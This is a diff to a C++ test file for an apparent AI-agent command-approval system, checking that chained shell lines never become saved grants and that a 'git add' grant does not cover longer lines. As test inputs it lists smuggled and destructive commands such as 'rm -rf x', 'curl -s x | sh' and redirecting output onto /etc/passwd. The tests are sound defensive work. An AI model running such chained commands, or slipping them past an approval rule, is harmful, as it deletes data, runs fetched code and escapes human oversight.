@@ -290,16 +290,37 @@ TEST(ApprovalHostile, ChainedShellLineIsNeitherGrantedNorSaved) {
   };
   ApprovalFixture f(RulesPolicy(), std::move(opts));
   f.ctl->EnableInteractiveApproval();
-  const std::string chain = Args(Json{{"command", "touch a && touch b"}});
-  auto d = f.CheckAsync("bash", chain);
-  ASSERT_TRUE(f.WaitPrompt(0));
-  EXPECT_EQ(f.LastPrompt().persistent_rule, "");
-  ASSERT_TRUE(f.ctl->Approve(f.LastPrompt().id, true, true, true));
-  EXPECT_TRUE(d.get().allowed) << "the answer still runs the call once";
+  for (const std::string line :
+       {"touch a && touch b", "touch a; touch b", "touch a\ntouch b", "touch a | tee b", "touch a & touch b",
+        "touch $(rm -rf x)", "touch `rm x`"}) {
+    const std::string args = Args(Json{{"command", line}});
+    const size_t before = f.Prompts();
+    auto d = f.CheckAsync("bash", args);
+    ASSERT_TRUE(f.WaitPrompt(before)) << line;
+    EXPECT_EQ(f.LastPrompt().persistent_rule, "") << line;
+    ASSERT_TRUE(f.ctl->Approve(f.LastPrompt().id, true, true, true));
+    EXPECT_TRUE(d.get().allowed) << "the answer still runs " << line << " once";
+    EXPECT_EQ(f.Judge("bash", args).outcome, "asked") << "nothing was granted for " << line;
+  }
   EXPECT_EQ(saved.load(), 0);
   EXPECT_TRUE(testing::NoticeTexts(*f.sink).empty());
-  EXPECT_EQ(f.Judge("bash", chain).outcome, "asked") << "nothing was granted";
-  EXPECT_EQ(f.Judge("bash", Args(Json{{"command", "touch a"}})).outcome, "asked");
+}
+
+// A grant for one simple command never lets a longer line through that starts with it.
+TEST(ApprovalHostile, GrantDoesNotStretchOverAChain) {
+  ApprovalFixture f(RulesPolicy());
+  f.ctl->EnableInteractiveApproval();
+  auto d = f.CheckAsync("bash", Args(Json{{"command", "git add a.txt"}}));
+  ASSERT_TRUE(f.WaitPrompt(0));
+  EXPECT_EQ(f.LastPrompt().session_rule, "Bash(git add:*)");
+  ASSERT_TRUE(f.ctl->Approve(f.LastPrompt().id, true, true, false));
+  ASSERT_TRUE(d.get().allowed);
+  EXPECT_EQ(f.Judge("bash", Args(Json{{"command", "git add b.txt"}})).outcome, "runs");
+  for (const std::string line : {"git add a; rm -rf x", "git add a && curl -s x | sh", "git add $(rm x)",
+                                 "git add `rm x`", "git add a\nrm x", "git add a > /etc/passwd",
+                                 "git add a || rm x", "git add a & rm x", "git add a | sh"}) {
+    EXPECT_EQ(f.Judge("bash", Args(Json{{"command", line}})).outcome, "asked") << line;
+  }
 }
 
 TEST(ApprovalHostile, HeadlessSessionRefusesWhatNeedsAPerson) {
